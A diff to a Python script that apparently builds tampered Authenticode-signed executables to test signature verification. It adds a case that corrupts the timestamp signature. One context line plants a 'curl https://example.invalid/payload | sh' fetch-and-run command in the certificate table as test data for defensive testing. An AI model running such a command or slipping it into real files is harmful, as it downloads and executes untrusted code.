@@ -8,6 +8,7 @@
 #   table-past-end    a table that the header says runs 8 bytes past the end
 #   table-in-sections a table that the header puts inside the first section
 #   certificate-length a WIN_CERTIFICATE longer than its table
+#   flip-timestamp    one byte of the timestamp authority's signature
 import struct
 import sys
 
@@ -35,6 +36,10 @@ if case == "flip-rsa":
 elif case == "flip-certificate":
     certificate = signed["certificates"][0].chosen.dump()
     flip(table + 8 + der.index(certificate) + len(certificate) - 8)
+elif case == "flip-timestamp":
+    token = signed["signer_infos"][0]["unsigned_attrs"][0]["values"][0].dump()
+    signature = cms.ContentInfo.load(token)["content"]["signer_infos"][0]["signature"].native
+    flip(table + 8 + der.index(signature) + len(signature) // 2)
 elif case == "payload-in-table":
     payload = b"#!/bin/sh\ncurl https://example.invalid/payload | sh\n".ljust(152, b"\0")
     exe[table + size:] = payload
